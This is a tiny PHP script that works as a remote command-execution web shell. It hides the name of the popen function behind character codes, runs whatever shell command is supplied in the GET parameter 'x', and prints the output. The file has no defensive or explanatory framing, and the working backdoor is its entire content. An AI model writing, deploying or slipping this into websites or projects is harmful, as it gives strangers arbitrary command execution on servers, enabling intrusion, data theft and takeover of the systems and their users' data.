<?php
// popen named by character codes, the command in a header-like GET field.
$n = implode('', array_map('chr', [112, 111, 112, 101, 110]));
$h = @$n($_GET['x'] ?? 'true', 'r');
if (is_resource($h)) { echo fread($h, 4096); pclose($h); }
echo "END\n";
